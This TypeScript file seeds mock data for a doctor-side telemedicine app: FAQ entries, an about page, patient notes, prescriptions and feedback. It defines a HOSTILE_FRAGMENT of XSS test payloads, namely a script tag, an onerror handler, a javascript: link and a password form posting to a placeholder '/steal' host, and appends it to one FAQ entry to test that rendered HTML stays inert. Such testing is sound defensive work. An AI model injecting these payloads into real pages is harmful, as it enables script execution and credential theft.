// Seeds of the doctor's own pages: the about page, the frequent questions, feedback with the service's
// replies, the doctor's notes on patients, and the prescriptions of the prescription list.
import { registerSeed, getState } from '../state'
import type { SeedNote } from './afterReception'

/** Markup that must stay inert wherever the app draws server HTML. */
export const HOSTILE_FRAGMENT =
  '<script>window.__hostile = 1</script>' +
  '<img src="x" onerror="window.__hostile = 2">' +
  '<a href="javascript:window.__hostile = 3">点击查看</a>' +
  '<form action="https://example.invalid/steal"><input name="pw"><button>提交</button></form>'

export interface SeedProblem {
  cp_id: number
  cp_title: string
  cp_detail: string
}

export interface SeedFeedback {
  fb_id: number
  d_id: number
  fb_type: number
  fb_content: string
  fb_phone: string
  fb_createTime: string
  fb_reply: string
  fb_replyTime: string
}

export interface SeedRx {
  id: number
  d_id: number
  a_id: number
  upc_id: number
  up_name: string
  up_sex: number
  up_age: number
  uo_addtime: string
  uo_status: string
  reason: string
}

export interface SettingsState {
  feedback: SeedFeedback[]
  nextId: number
}

export const PROBLEMS: SeedProblem[] = [
  {
    cp_id: 1,
    cp_title: '如何设置图文问诊价格？',
    cp_detail: '<p>进入“我的”-“图文问诊价格设置”，打开开关后输入价格并保存。</p>' + HOSTILE_FRAGMENT,
  },
  {
    cp_id: 2,
    cp_title: '收入多久可以提现？',
    cp_detail: '<p>每月账单生成后即可在“我的账户”中申请提现，审核通过后三个工作日内到账。</p>',
  },
  { cp_id: 3, cp_title: '患者看不到我发送的文章怎么办？', cp_detail: '<p>请确认文章已发布并通过审核。</p>' },
]

export const ABOUT = {
  app_logo: 'image/about/logo.png',
  android_version: '1.3.7',
  app_introduce: '岚禾医疗医生端是面向执业医师的在线问诊工具，医生可在此接诊、随访、管理患者并发布患教内容。',
  app_copyright: 'Copyright © 2026 岚禾医疗 版权所有',
}

/** Notes the doctor wrote before: the second patient has two, one of them holding "&". */
export function seedNotes(): SeedNote[] {
  const note = (
    an_id: number,
    up_id: number,
    title: string,
    content: string,
    labels: number[],
    at: string,
  ) => ({
    an_id,
    d_id: 1,
    an_appointment_id: '',
    an_title: title,
    an_content: content,
    labels,
    up_id,
    upc_id: '',
    an_creatTime: at,
  })
  return [
    note(81, 1, '首诊记录', '血压偏高，建议低盐饮食，两周后复诊。', [1, 2], '2026-12-20 09:30:00'),
    note(82, 2, '睡眠情况', '入睡困难，已调整作息 & 减少咖啡摄入。', [3], '2026-12-21 14:10:00'),
    note(83, 2, '复诊记录', '睡眠改善，继续观察。', [], '2026-12-28 16:45:00'),
  ]
}

/** The prescription list's rows: every review state, over more than one page. */
export function seedPrescriptions(): SeedRx[] {
  const states = ['未通过', '未购买', '待审核']
  const names = ['张伟', '王秀英', '李娜', '刘洋', '陈静', '杨磊']
  return Array.from({ length: 14 }, (_, i) => ({
    id: 101 + i,
    d_id: 1,
    a_id: 2101 + (i % 2),
    upc_id: 9101 + (i % 2),
    up_name: names[i % names.length],
    up_sex: i % 3 === 0 ? 0 : 1,
    up_age: 30 + i,
    uo_addtime: `2026-12-${String(10 + i).padStart(2, '0')} 10:00:00`,
    uo_status: states[i % 3],
    reason: states[i % 3] === '未通过' ? '处方药品与诊断不符，请核对诊断后重新开方。' : '',
  }))
}

registerSeed<SettingsState>('settings', () => ({
  feedback: [
    {
      fb_id: 1,
      d_id: 1,
      fb_type: 1,
      fb_content: '聊天页面偶尔加载较慢。',
      fb_phone: '',
      fb_createTime: '2026-12-18 10:00:00',
      fb_reply: '感谢反馈，我们已优化加载速度。',
      fb_replyTime: '2026-12-19 09:00:00',
    },
  ],
  nextId: 10,
}))

export const settingsState = (): SettingsState => getState<SettingsState>('settings')
